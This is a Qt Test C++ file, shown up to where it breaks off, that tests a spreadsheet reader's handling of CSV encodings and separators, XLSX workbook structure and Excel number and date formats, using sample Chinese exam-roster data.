#include "sheet/NumberFormat.h"
#include "sheet/SheetReader.h"
#include "sheet/SheetWriter.h"
#include "sheet/XmlRunScanner.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QTest>

#include <cmath>

using sheet::Cell;
using sheet::Encoding;
using sheet::SheetOptions;
using sheet::SheetResult;
using Status = SheetResult::Status;
using Kind = Cell::Kind;

Q_DECLARE_METATYPE(Status)
Q_DECLARE_METATYPE(Encoding)
Q_DECLARE_METATYPE(Kind)

namespace {

// Each row as "number:cell|cell|...", the cells as the user sees them.
QStringList readRows(const QString& path, SheetResult& result, const SheetOptions& options = {})
{
    QStringList rows;
    // The outcome goes to the caller through `result`, while the rows come one at a time through
    // the callback. Returning true asks for the next row; returningFalseStops covers the other
    // answer.
    result = sheet::readSheet(path, options, [&](const sheet::Row& row) {
        QStringList cells;
        for (const Cell& cell : row.cells)
            cells << cell.display();
        // Row 2 with the cells 张三 and 1 becomes "2:张三|1", and an empty line becomes "2:". A row
        // without cells and a row with one empty cell look the same here, so tests that care about
        // the difference use readAll.
        rows << QString::number(row.number) + u':' + cells.join(u'|');
        return true;
    });
    return rows;
}

// All rows kept whole, for checks of the cells' kinds.
std::vector<sheet::Row> readAll(const QString& path, SheetResult& result, const SheetOptions& options = {})
{
    std::vector<sheet::Row> rows;
    result = sheet::readSheet(path, options, [&](const sheet::Row& row) {
        // The row is only lent to the callback by reference, so a copy is kept for the checks that
        // follow the read.
        rows.push_back(row);
        return true;
    });
    return rows;
}

QByteArray utf16le(const QString& text)
{
    // QStringEncoder writes no byte order mark by default, so the two bytes FF FE are put in front
    // by hand. Without them the fixture would not be "UTF-16 with BOM".
    QStringEncoder encoder(QStringEncoder::Utf16LE);
    return QByteArray("\xFF\xFE") + QByteArray(encoder.encode(text));
}

// A minimal workbook around one worksheet's XML, in the layout Excel writes.
QList<QPair<QString, QByteArray>> workbookAround(const QByteArray& sheetXml,
                                                 const QByteArray& styles = QByteArray(),
                                                 const QByteArray& sharedStrings = QByteArray())
{
    // The worksheet is tied to the workbook by rId7 alone: workbook.xml names that id, and this
    // entry maps it to worksheets/data.xml, relative to xl/. Neither the id, the sheetId nor the
    // file name is a 1, so a reader that guesses sheet1.xml finds nothing.
    QByteArray relationships =
        "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
        "<Relationship Id=\"rId7\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" Target=\"worksheets/data.xml\"/>";
    // The target starts with a slash here and is relative for the other two parts, so both ways of
    // writing a path are exercised. The entry is added under the same condition as the part itself
    // further down, which keeps relationships and parts in step.
    if (!styles.isEmpty())
        relationships += "<Relationship Id=\"rId8\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/styles\" Target=\"/xl/styles.xml\"/>";
    if (!sharedStrings.isEmpty())
        relationships += "<Relationship Id=\"rId9\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/sharedStrings\" Target=\"sharedStrings.xml\"/>";
    relationships += "</Relationships>";
    // date1904="1" applies to every workbook built here, so serial dates in these fixtures count
    // from 1904: 44718 is 2026-06-07, which would be 46180 in the 1900 system.
    QList<QPair<QString, QByteArray>> parts = {
        {QStringLiteral("_rels/.rels"),
         "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
         "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument\" Target=\"/xl/workbook.xml\"/>"
         "</Relationships>"},
        {QStringLiteral("xl/workbook.xml"),
         QStringLiteral(u"<workbook xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\" "
                        u"xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\">"
                        u"<workbookPr date1904=\"1\"/><sheets><sheet name=\"名单\" sheetId=\"3\" r:id=\"rId7\"/>"
                        u"</sheets></workbook>").toUtf8()},
        {QStringLiteral("xl/_rels/workbook.xml.rels"), relationships},
        {QStringLiteral("xl/worksheets/data.xml"),
         "<worksheet xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><sheetData>"
             + sheetXml + "</sheetData></worksheet>"},
    };
    // Optional parts go after the worksheet. Without them the worksheet is the last entry, and the
    // DTD case in xlsxFailures relies on that when it changes last().
    if (!styles.isEmpty())
        parts.append({QStringLiteral("xl/styles.xml"), styles});
    if (!sharedStrings.isEmpty())
        parts.append({QStringLiteral("xl/sharedStrings.xml"), sharedStrings});
    return parts;
}

// A workbook of several sheets, each holding its own name in A1. A sheet is
// "name", "name:hidden", "name:veryHidden" or "name:chart" (a chart sheet);
// activeTab is the workbook view's, -1 for a workbook without a view.
QList<QPair<QString, QByteArray>> workbookOfSheets(const QStringList& sheets, int activeTab)
{
    QString entries;
    QString relationships = QStringLiteral(
        "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">");
    QList<QPair<QString, QByteArray>> parts;
    for (qsizetype k = 0; k < sheets.size(); ++k) {
        const QString name = sheets[k].section(u':', 0, 0);
        const QString kind = sheets[k].section(u':', 1);
        const bool chart = kind == u"chart";
        entries += QStringLiteral(u"<sheet name=\"%1\" sheetId=\"%2\" r:id=\"rId%2\"%3/>")
                       .arg(name)
                       .arg(k + 1)
                       .arg(kind.isEmpty() || chart ? QString() : QStringLiteral(" state=\"%1\"").arg(kind));
        relationships += QStringLiteral(
                             "<Relationship Id=\"rId%1\" Type=\"http://schemas.openxmlformats.org/officeDocument/"
                             "2006/relationships/%2\" Target=\"sheets/s%1.xml\"/>")
                             .arg(k + 1)
                             .arg(chart ? QStringLiteral("chartsheet") : QStringLiteral("worksheet"));
        parts.append({QStringLiteral("xl/sheets/s%1.xml").arg(k + 1),
                      QStringLiteral(u"<worksheet xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"
                                     u"<sheetData><row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>%1</t></is></c></row>"
                                     u"</sheetData></worksheet>")
                          .arg(name)
                          .toUtf8()});
    }
    relationships += QStringLiteral("</Relationships>");
    const QString view = activeTab < 0 ? QString()
                                       : QStringLiteral("<bookViews><workbookView activeTab=\"%1\"/></bookViews>").arg(activeTab);
    parts.append({QStringLiteral("_rels/.rels"),
                  "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
                  "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument\" Target=\"xl/workbook.xml\"/>"
                  "</Relationships>"});
    parts.append({QStringLiteral("xl/workbook.xml"),
                  QStringLiteral(u"<workbook xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\" "
                                 u"xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\">"
                                 u"%1<sheets>%2</sheets></workbook>")
                      .arg(view, entries)
                      .toUtf8()});
    parts.append({QStringLiteral("xl/_rels/workbook.xml.rels"), relationships.toUtf8()});
    return parts;
}

}  // namespace

class SheetTest : public QObject {
    Q_OBJECT

    QTemporaryDir dir_;

    QString write(const QString& name, const QByteArray& bytes)
    {
        const QString path = dir_.filePath(name);
        QFile file(path);
        // WriteOnly truncates, so a fixture written again under the same name keeps nothing of the
        // longer one before it. A failed or short write ends the whole run, because the tests
        // would otherwise report errors of the reader for a file that was never complete. The file
        // is closed when `file` goes out of scope, before the caller reads it.
        if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
            qFatal("cannot write the fixture %s", qPrintable(path));
        return path;
    }

    // Runs a Python script: Debian's python3 with python3-openpyxl makes real
    // workbooks (a python3 found first on the PATH may lack Debian's modules).
    QByteArray python(const QString& script, const QStringList& arguments, const QByteArray& input = {})
    {
        return runPython(QStringList{QStringLiteral("-c"), script} + arguments, input);
    }
    QByteArray runPython(const QStringList& arguments, const QByteArray& input = {})
    {
        QProcess process;
        const QString debianPython = QStringLiteral("/usr/bin/python3");
        process.start(QFile::exists(debianPython) ? debianPython : QStringLiteral("python3"), arguments);
        process.write(input);
        process.closeWriteChannel();
        if (!process.waitForFinished(60000) || process.exitStatus() != QProcess::NormalExit
            || process.exitCode() != 0)
            qWarning("python3 failed: %s", process.readAllStandardError().constData());
        return process.exitCode() == 0 ? process.readAllStandardOutput() : QByteArray();
    }

    // A zip of the parts, written by Python's zipfile.
    QString writeZip(const QString& name, const QList<QPair<QString, QByteArray>>& parts)
    {
        // JSON strings cannot carry arbitrary bytes, so the contents travel as base64 and the
        // script decodes them. An array of pairs, not an object, keeps the parts in the order
        // given.
        QJsonArray list;
        for (const auto& [part, bytes] : parts)
            list.append(QJsonArray{part, QString::fromLatin1(bytes.toBase64())});
        const QString path = dir_.filePath(name);
        python(QStringLiteral(
                   "import sys, json, base64, zipfile\n"
                   "with zipfile.ZipFile(sys.argv[1], 'w', zipfile.ZIP_DEFLATED) as z:\n"
                   "    for name, data in json.load(sys.stdin):\n"
                   "        z.writestr(name, base64.b64decode(data))\n"),
               {path}, QJsonDocument(list).toJson());
        return path;
    }

    QString openpyxlWorkbook()
    {
        // The workbook is made once and shared by the tests that need it, since starting Python is
        // slow compared with reading the file. Changing a cell in the script therefore affects
        // xlsxWrittenByOpenpyxl and partBeyondTheCeiling alike.
        const QString path = dir_.filePath(QStringLiteral("openpyxl.xlsx"));
        if (QFile::exists(path))
            return path;
        // append() writes below the last used row, so the title in A1 is followed by the header in
        // row 2, 张伟 in row 3 and 欧阳娜娜 in row 4. The formats set on D3 and F3 depend on this order.
        // The ID in row 3 is given as a number on purpose and the one in row 4 as text.
        python(QStringLiteral(
                   "import sys, datetime, openpyxl\n"
                   "wb = openpyxl.Workbook()\n"
                   "ws = wb.active\n"
                   "ws.title = '说明'\n"
                   "ws['A1'] = '第一张表'\n"
                   "ws = wb.create_sheet('Candidates 考生')\n"
                   "ws['A1'] = '2026年XX考试考生名单'\n"
                   "ws.merge_cells('A1:E1')\n"
                   "ws.append(['姓名', '身份证号码', '准考证号', '考试时间', '其他事项'])\n"
                   "ws.append(['张伟', 310115198104115726, 2026010101, datetime.datetime(2026, 6, 7, 9, 0), True,\n"
                   "           datetime.date(2026, 6, 7)])\n"
                   "ws['D3'].number_format = 'yyyy-mm-dd hh:mm'\n"
                   "ws['F3'].number_format = 'mm-dd-yy'\n"
                   "ws.append(['欧阳娜娜', '11010519900307123X', '0012-03', None, '带笔'])\n"
                   "ws['G5'] = '远处'\n"
                   "wb.save(sys.argv[1])\n"),
               {path});
        return path;
    }

private slots:
    void initTestCase()
    {
        // Qt Test calls this slot first and skips the tests if it fails, so a missing module gives
        // one clear message and not a string of odd failures. The script prints the version
        // because python() reports failure as empty output; a bare import would look the same as a
        // failure.
        QVERIFY(dir_.isValid());
        QVERIFY2(!python(QStringLiteral("import openpyxl; print(openpyxl.__version__)"), {}).isEmpty(),
                 "the tests make workbooks with python3-openpyxl: install it");
    }

    void csvRows_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QStringList>("rows");
        QTest::addColumn<QString>("separator");
        QTest::addColumn<QString>("encoding");

        QTest::newRow("UTF-8 without BOM")
            << QStringLiteral(u"姓名,身份证号\n张三,1\n").toUtf8()
            << QStringList{u"1:姓名|身份证号"_qs, u"2:张三|1"_qs} << u","_qs << u"UTF-8"_qs;
        QTest::newRow("UTF-8 with BOM, quoted first cell")
            << "\xEF\xBB\xBF" + QStringLiteral(u"\"姓名\",号\r\n").toUtf8()
            << QStringList{u"1:姓名|号"_qs} << u","_qs << u"UTF-8"_qs;
        // 欧阳娜娜 and 䶮 in GBK's two bytes, 𬌗 in GB18030's four.
        QTest::newRow("GB18030")
            << QByteArray::fromHex("d0d5c3fb2cc9edb7ddd6a4bac50d0ac5b7d1f4c4c8c4c82c313130313035313939"
                                   "30303330373132335"
                                   "80d0ac1f5fe9f9931d2392c310d0a")
            << QStringList{u"1:姓名|身份证号"_qs, u"2:欧阳娜娜|11010519900307123X"_qs, u"3:刘䶮𬌗|1"_qs}
            << u","_qs << u"GB18030"_qs;
        QTest::newRow("UTF-16 with BOM, tab separated (Excel's Unicode text)")
            << utf16le(QStringLiteral(u"姓名\t号\r\n张三\t1\r\n"))
            << QStringList{u"1:姓名|号"_qs, u"2:张三|1"_qs} << u"\t"_qs << u"UTF-16LE"_qs;
        QTest::newRow("semicolons") << QByteArray("a;b;c\n1;2;3\n")
                                    << QStringList{u"1:a|b|c"_qs, u"2:1|2|3"_qs} << u";"_qs << u"UTF-8"_qs;
        QTest::newRow("tabs, commas inside values")
            << QByteArray("a\tb,c\n1\t2,3\n4\t5\n")
            << QStringList{u"1:a|b,c"_qs, u"2:1|2,3"_qs, u"3:4|5"_qs} << u"\t"_qs << u"UTF-8"_qs;
        QTest::newRow("semicolons in one value do not make the separator")
            << QByteArray("a,b,c\n1,x;y,3\n4,5,6\n")
            << QStringList{u"1:a|b|c"_qs, u"2:1|x;y|3"_qs, u"3:4|5|6"_qs} << u","_qs << u"UTF-8"_qs;
        QTest::newRow("title row of a merged cell")
            << QStringLiteral(u"2026年考生名单;;;\n姓名;身份证号;准考证号;考试时间\n").toUtf8()
            << QStringList{u"1:2026年考生名单|||"_qs, u"2:姓名|身份证号|准考证号|考试时间"_qs} << u";"_qs
            << u"UTF-8"_qs;
        QTest::newRow("quoted line breaks do not start rows")
            << QByteArray("a,\"x\r\ny\ny\"\r\nb,c\r\n")
            << QStringList{u"1:a|x\r\ny\ny"_qs, u"2:b|c"_qs} << u","_qs << u"UTF-8"_qs;
        QTest::newRow("separators and quotes inside quotes")
            << QByteArray("\"a,\"\"b\"\";c\",2\n")
            << QStringList{u"1:a,\"b\";c|2"_qs} << u","_qs << u"UTF-8"_qs;
        QTest::newRow("LF, lone CR, CRLF, no line end at the end")
            << QByteArray("a,1\nb,2\rc,3\r\nd,4")
            << QStringList{u"1:a|1"_qs, u"2:b|2"_qs, u"3:c|3"_qs, u"4:d|4"_qs} << u","_qs << u"UTF-8"_qs;
        QTest::newRow("empty cells and empty lines count as rows")
            << QByteArray("a,,c\n\n,,\r\n\r\nz,y,x\n")
            << QStringList{u"1:a||c"_qs, u"2:"_qs, u"3:||"_qs, u"4:"_qs, u"5:z|y|x"_qs} << u","_qs
            << u"UTF-8"_qs;
        QTest::newRow("text after a closing quote is kept")
            << QByteArray("\"ab\"cd,e\n") << QStringList{u"1:abcd|e"_qs} << u","_qs << u"UTF-8"_qs;
        QTest::newRow("empty file") << QByteArray() << QStringList() << u","_qs << u"UTF-8"_qs;
        // One apostrophe guards a value a spreadsheet would run as a formula;
        // before anything else it is the value's own.
        QTest::newRow("an apostrophe before a formula-like value is taken off")
            << QByteArray("'=1+1,'-,\"'\t\",''@x,'+86\n'110105199405164657,'abc,a'=b,',''\n")
            << QStringList{u"1:=1+1|-|\t|'@x|+86"_qs, u"2:'110105199405164657|'abc|a'=b|'|''"_qs} << u","_qs
            << u"UTF-8"_qs;
    }
    void csvRows()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QStringList, rows);
        QFETCH(QString, separator);
        QFETCH(QString, encoding);
        SheetResult result;
        // The name does not decide the format.
        QCOMPARE(readRows(write(QStringLiteral("rows.xlsx"), bytes), result), rows);
        QVERIFY2(result.ok(), qPrintable(result.message));
        QCOMPARE(result.format, sheet::SheetFormat::Csv);
        QCOMPARE(QString(result.separator), separator);
        QCOMPARE(result.encoding, encoding);
    }

    void csvCellsAreTextOrEmpty()
    {
        SheetResult result;
        // CSV has no types, so text that looks like a number keeps its spelling and is not turned
        // into a Number. A cell with nothing in it and a cell with only a pair of quotes both
        // count as Empty.
        const auto rows = readAll(write(QStringLiteral("kinds.csv"), "3.10115E+17,,\"\"\n"), result);
        QVERIFY(result.ok());
        QCOMPARE(rows.size(), size_t(1));
        QCOMPARE(rows[0].cells.size(), size_t(3));
        QCOMPARE(rows[0].cells[0].kind, Kind::Text);
        QCOMPARE(rows[0].cells[0].text, u"3.10115E+17"_qs);
        QCOMPARE(rows[0].cells[1].kind, Kind::Empty);
        QCOMPARE(rows[0].cells[2].kind, Kind::Empty);
    }

    // Files read as GB18030 although they hold no GBK text where a reader
    // might stop looking, or none at all.
    void gb18030Chosen_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<Encoding>("forced");
        QTest::addColumn<int>("rowCount");
        QTest::addColumn<QString>("lastRow");

        // The whole file decides: a GBK sheet may be all ASCII for its first
        // megabyte (a long title block, numbers only), with names only later.
        QByteArray late;
        // Each ASCII line is 31 bytes and 3 << 19 is 1572864, so the loop stops after 50738 lines
        // with 1572878 bytes. The name then stands in row 50739, which is asciiRows + 1.
        int asciiRows = 0;
        for (; late.size() < (3 << 19); ++asciiRows)
            late += "310115198104115726,2026010101\r\n";
        late += QByteArray::fromHex("d5c5ceb0") + ",1\r\n";  // 张伟 in GBK
        QTest::newRow("GBK names after a megabyte of ASCII")
            << late << Encoding::Auto << asciiRows + 1 << u"%1:张伟|1"_qs.arg(asciiRows + 1);
        // A forced encoding wins over what the bytes suggest: valid UTF-8
        // whose bytes are also GB18030 characters.
        QTest::newRow("forced over valid UTF-8")
            << QStringLiteral(u"姓名,1\n").toUtf8() << Encoding::Gb18030 << 1 << u"1:濮撳悕|1"_qs;
    }
    void gb18030Chosen()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(Encoding, forced);
        QFETCH(int, rowCount);
        QFETCH(QString, lastRow);
        SheetOptions options;
        // Auto leaves the choice to the reader. In the forced case the six UTF-8 bytes of 姓名 are
        // taken as three two-byte characters, which gives 濮撳悕: wrong as text, but what the caller
        // asked for.
        options.encoding = forced;
        SheetResult result;
        const QStringList rows = readRows(write(QStringLiteral("gb18030.csv"), bytes), result, options);
        QVERIFY2(result.ok(), qPrintable(result.message));
        QCOMPARE(result.encoding, u"GB18030"_qs);
        // The count is compared first because last() needs a non-empty list, and a failed QCOMPARE
        // leaves the function. The last row's own number then shows that no row was lost or
        // counted twice on the way.
        QCOMPARE(rows.size(), qsizetype(rowCount));
        QCOMPARE(rows.last(), lastRow);
    }

    void csvFailures_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<Encoding>("encoding");
        QTest::addColumn<int>("cellLimit");
        QTest::addColumn<Status>("status");
        QTest::addColumn<int>("row");
        QTest::addColumn<int>("column");
        QTest::addColumn<QString>("says");

        QTest::newRow("quote never closed")
            << QByteArray("a,b\nc,\"open\nmore,x\n") << Encoding::Auto << 0 << Status::Broken << 2 << 1
            << u"引号没有闭合"_qs;
        QTest::newRow("quote left open swallows the file")
            << QByteArray("a,\"open\n") + QByteArray(100, 'x') << Encoding::Auto << 50 << Status::Broken << 1
            << 1 << u"多半是引号没有闭合"_qs;
        QTest::newRow("cell too long") << QByteArray("ok\n") + QByteArray(60, 'x') << Encoding::Auto << 50
                                       << Status::Broken << 2 << 0 << u"超过 50 个字符"_qs;
        QTest::newRow("GBK read as forced UTF-8")
            << QByteArray("a,b\n1,") + QByteArray::fromHex("d5c5ceb0") + "\n" << Encoding::Utf8 << 0
            << Status::Encoding << 2 << 1 << u"不是 UTF-8"_qs;
        QTest::newRow("neither UTF-8 nor GB18030")
            << QByteArray("a,b\n\x80z,1\n") << Encoding::Auto << 0 << Status::Encoding << 2 << 0
            << u"既不是有效的 UTF-8"_qs;
        QTest::newRow("UTF-8 with GBK bytes further on")
            << QStringLiteral(u"姓名,身份证号码,准考证号,考试时间\n").toUtf8() + QByteArray::fromHex("d5c5ceb0") + ",1\n"
            << Encoding::Auto << 0 << Status::Encoding << 2 << 0 << u"拼接"_qs;
        QTest::newRow("GB18030 cut in the middle of a character")
            << QByteArray("a,b\n1,\xD5") << Encoding::Gb18030 << 0 << Status::Encoding << 0 << -1
            << u"GB18030"_qs;
        QTest::newRow("old Excel workbook")
            << QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1\0\0\0\0", 12) << Encoding::Auto << 0
            << Status::NotASheet << 0 << -1 << u".xls"_qs;
        QTest::newRow("PDF") << QByteArray("%PDF-1.4\n%\xE2\xE3\n") << Encoding::Auto << 0 << Status::NotASheet
                             << 0 << -1 << u"PDF"_qs;
        QTest::newRow("web page saved as .xls")
            << QByteArray("\xEF\xBB\xBF  <HTML><body><table><tr><td>a</td></tr></table>") << Encoding::Auto << 0
            << Status::NotASheet << 0 << -1 << u"HTML"_qs;
        QTest::newRow("Excel 2003 XML")
            << QByteArray("<?xml version=\"1.0\"?>\n<Workbook xmlns=\"urn:schemas-microsoft-com:office:spreadsheet\">")
            << Encoding::Auto << 0 << Status::NotASheet << 0 << -1 << u"Excel 2003 XML"_qs;
        QTest::newRow("binary") << QByteArray("\x01\x02\0\0abc", 7) << Encoding::Auto << 0 << Status::NotASheet
                                << 0 << -1 << u"NUL"_qs;
    }
    void csvFailures()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(Encoding, encoding);
        QFETCH(int, cellLimit);
        QFETCH(Status, status);
        QFETCH(int, row);
        QFETCH(int, column);
        QFETCH(QString, says);
        SheetOptions options;
        options.encoding = encoding;
        if (cellLimit > 0)
            options.limits.cellCharacters = cellLimit;
        SheetResult result;
        const QString path = write(QStringLiteral("failing.csv"), bytes);
        readRows(path, result, options);
        QCOMPARE(result.status, status);
        QCOMPARE(result.row, row);
        QCOMPARE(result.column, column);
        QVERIFY2(result.message.startsWith(QDir::toNativeSeparators(path)), qPrintable(result.message));
        QVERIFY2(result.message.contains(says), qPrintable(result.message));
        // Where, as a compiler says it: "failing.csv:3:B: ...".
        if (row > 0 && column >= 0)
            QVERIFY2(result.message.startsWith(u"%1:%2:%3: "_qs.arg(QDir::toNativeSeparators(path)).arg(row).arg(
                         sheet::columnName(column))),
                     qPrintable(result.message));
    }

    void unreadablePaths()
    {
        SheetResult result;
        readRows(dir_.filePath(QStringLiteral("missing.csv")), result);
        QCOMPARE(result.status, Status::Unreadable);
        QVERIFY(result.message.contains(u"不存在"_qs));
        // A directory exists, so it is not reported as Unreadable like the missing file but as
        // something that is not a sheet.
        readRows(dir_.path(), result);
        QCOMPARE(result.status, Status::NotASheet);
    }

    void returningFalseStops()
    {
        int seen = 0;
        // The callback returns true for the first row and false for the second, so the third is
        // never delivered. Stopping early is no failure: ok() stays true and `stopped` tells it
        // apart from reaching the end.
        const auto result = sheet::readSheet(write(QStringLiteral("stop.csv"), "a\nb\nc\n"), {},
                                             [&](const sheet::Row&) { return ++seen < 2; });
        QVERIFY(result.ok());
        QVERIFY(result.stopped);
        QCOMPARE(seen, 2);
    }

    void numberFormats_data()
    {
        QTest::addColumn<QString>("code");
        QTest::addColumn<double>("value");
        QTest::addColumn<bool>("date1904");
        QTest::addColumn<QString>("shown");  // empty: the format cannot be shown

        // 46180.375 is 2026-06-07 09:00 (a Sunday) in the 1900 date system.
        QTest::newRow("date and time") << u"yyyy-mm-dd hh:mm"_qs << 46180.375 << false << u"2026-06-07 09:00"_qs;
        // The same day as 46180 in the 1900 system: the two systems lie 1462 days apart, and 46180
        // - 1462 = 44718.
        QTest::newRow("1904 date system") << u"yyyy-mm-dd"_qs << 44718.0 << true << u"2026-06-07"_qs;
        // For built-in formats a workbook stores only the number, so the code has to come from
        // builtinCode. This one is shown in the order used in zh-CN.
        QTest::newRow("built-in 14 as a zh-CN Excel shows it")
            << sheet::detail::NumberFormat::builtinCode(14) << 46180.0 << false << u"2026/6/7"_qs;
        QTest::newRow("built-in 31, Chinese date")
            << sheet::detail::NumberFormat::builtinCode(31) << 46180.0 << false << u"2026年6月7日"_qs;
        // 0.6 of a day is 14.4 hours, 14:24, which the twelve-hour format shows as 下午2时24分.
        QTest::newRow("built-in 34, morning or afternoon in Chinese")
            << sheet::detail::NumberFormat::builtinCode(34) << 46180.6 << false << u"下午2时24分"_qs;
        // 0.3756944 of a day is 32459.996 seconds, just short of 9:01. The time must be rounded to
        // whole seconds before it is split up; cutting it off would show 9:0. The next case shows
        // the same value as 1:00, with m taken as the minute because s follows.
        QTest::newRow("m after h is the minute") << u"h:m"_qs << 0.3756944 << false << u"9:1"_qs;
        QTest::newRow("m before s is the minute") << u"m:ss"_qs << 0.3756944 << false << u"1:00"_qs;
        QTest::newRow("AM/PM") << u"h:mm AM/PM"_qs << 0.75 << false << u"6:00 PM"_qs;
        // The brackets keep hours from wrapping at 24: 1.5 days are 36 hours.
        QTest::newRow("elapsed hours") << u"[h]:mm:ss"_qs << 1.5 << false << u"36:00:00"_qs;
        // The fraction makes 43200.15 seconds, a little over 0.15 past noon. It is rounded to the
        // tenth that the format shows, giving 00.2, and not to whole seconds first.
        QTest::newRow("tenths of seconds") << u"mm:ss.0"_qs << 0.50000174 << false << u"00:00.2"_qs;
        QTest::newRow("weekday names") << u"dddd aaaa"_qs << 46180.0 << false << u"Sunday 星期日"_qs;
        // The locale tag [$-804] shows nothing by itself, and both quoted and backslashed
        // characters pass through as text. The m after the year is the month and the mm after hh
        // the minute, within one code.
        QTest::newRow("quoted and escaped literals, locale")
            << u"[$-804]yyyy\"年\"m\\月d\\日 hh:mm"_qs << 46180.375 << false << u"2026年6月7日 09:00"_qs;
        // Excel counts a 29 February 1900 that never existed, as serial 60. Going through an
        // ordinary calendar would give 28 February or 1 March.
        QTest::newRow("Excel's 1900-02-29") << u"yyyy-mm-dd"_qs << 60.0 << false << u"1900-02-29"_qs;
        // Dates in the 1900 system end with 9999-12-31, serial 2958465, so 3000000 has no date.
        // show() refuses it, as it does the two formats below, and makes no near match up.
        QTest::newRow("after 9999") << u"yyyy-mm-dd"_qs << 3e6 << false << QString();
        QTest::newRow("system long date") << u"[$-F800]dddd, mmmm dd, yyyy"_qs << 46180.0 << false << QString();
        QTest::newRow("Chinese numerals") << u"[DBNum1][$-804]yyyy\"年\"m\"月\""_qs << 46180.0 << false << QString();

        // Excel keeps 15 significant digits, so 310115198104115726 becomes 3.10115198104116E+17
        // and the last three digits of the ID are gone. With the format 0 further down the same
        // loss appears as trailing zeros.
        QTest::newRow("General, 18 digits") << u"General"_qs << 310115198104115726.0 << false
                                            << u"3.10115198104116E+17"_qs;
        QTest::newRow("General, 10 digits") << u"General"_qs << 2026010101.0 << false << u"2026010101"_qs;
        QTest::newRow("0 keeps 15 digits") << u"0"_qs << 310115198104115726.0 << false << u"310115198104116000"_qs;
        QTest::newRow("padded digits") << u"000000"_qs << 12.0 << false << u"000012"_qs;
        // The half is rounded up: .455 becomes .46.
        QTest::newRow("grouping, decimals") << u"#,##0.00"_qs << 1234567.455 << false << u"1,234,567.46"_qs;
        // The # stands for a digit only if there is one, so 2.5 is not padded to 2.50.
        QTest::newRow("optional decimals") << u"0.0#"_qs << 2.5 << false << u"2.5"_qs;
        // The second section is for negative values and gets the number without its sign. The
        // parentheses take the sign's place, so no minus may appear as well.
        QTest::newRow("negative section") << u"0.00;(0.00)"_qs << -3.0 << false << u"(3.00)"_qs;
        // 0.125 is 12.5 percent, and halves go away from zero. Rounding halves to the even digit
        // would give 12%.
        QTest::newRow("percent") << u"0%"_qs << 0.125 << false << u"13%"_qs;
        QTest::newRow("scientific") << u"0.00E+00"_qs << 310115198104115726.0 << false << u"3.10E+17"_qs;
        QTest::newRow("currency literal") << u"\"¥\"#,##0"_qs << 1000.0 << false << u"¥1,000"_qs;
        QTest::newRow("text format shows General") << u"@"_qs << 12.0 << false << u"12"_qs;
        // Fractions and conditions are refused, not approximated, so that a caller never takes a
        // wrong text for what the user saw in Excel.
        QTest::newRow("fractions") << u"# ?/?"_qs << 1.5 << false << QString();
        QTest::newRow("conditions") << u"[>=100]0;0.0"_qs << 1.5 << false << QString();
    }
    void numberFormats()
    {
        QFETCH(QString, code);
        QFETCH(double, value);
        QFETCH(bool, date1904);
        QFETCH(QString, shown);
        const auto format = sheet::detail::NumberFormat::parse(code);
        QString out;
        // show() has to return false for exactly the rows whose expected text is empty. The
        // content of `out` is compared only after a success.
        QCOMPARE(format.show(value, date1904, out), !shown.isEmpty());
        if (!shown.isEmpty())
            QCOMPARE(out, shown);
    }

    void xlsxWrittenByOpenpyxl()
    {
        SheetOptions options;
        // The sheet is asked for with a small c, while the workbook spells it with a capital. The
        // name is matched without regard to case, and the result carries the workbook's spelling.
        options.sheetName = QStringLiteral(u"candidates 考生");
        SheetResult result;
        const auto rows = readAll(openpyxlWorkbook(), result, options);
        QVERIFY2(result.ok(), qPrintable(result.message));
        QCOMPARE(result.format, sheet::SheetFormat::Xlsx);
        QCOMPARE(result.sheetName, u"Candidates 考生"_qs);
        QCOMPARE(result.sheetNames, (QStringList{u"说明"_qs, u"Candidates 考生"_qs}));
        QCOMPARE(rows.size(), size_t(5));
        QCOMPARE(rows[0].number, 1);
        QCOMPARE(rows[0].cells[0].text, u"2026年XX考试考生名单"_qs);
        QCOMPARE(rows[1].cells[1].display(), u"身份证号码"_qs);

        const auto& cells = rows[2].cells;
        QCOMPARE(rows[2].number, 3);
        QCOMPARE(cells.size(), size_t(6));
        QCOMPARE(cells[0].kind, Kind::Text);
        QCOMPARE(cells[1].kind, Kind::Number);
        // 310115198104115726 and the literal here differ by 274, and doubles of this size lie 64
        // apart, so an exact comparison would fail for no good reason. The tolerance of 1000
        // accepts the rounding to 15 digits and nothing coarser.
        QVERIFY(std::fabs(cells[1].number - 3.10115198104116e17) < 1e3);
        QCOMPARE(cells[1].shown, u"3.10115198104116E+17"_qs);
        QCOMPARE(cells[2].kind, Kind::Number);
        // Ten digits fit the General format, so this exam number is still shown in full, unlike
        // the 18-digit ID beside it.
        QCOMPARE(cells[2].shown, u"2026010101"_qs);
        QCOMPARE(cells[3].kind, Kind::Date);
        QCOMPARE(cells[3].shown, u"2026-06-07 09:00"_qs);
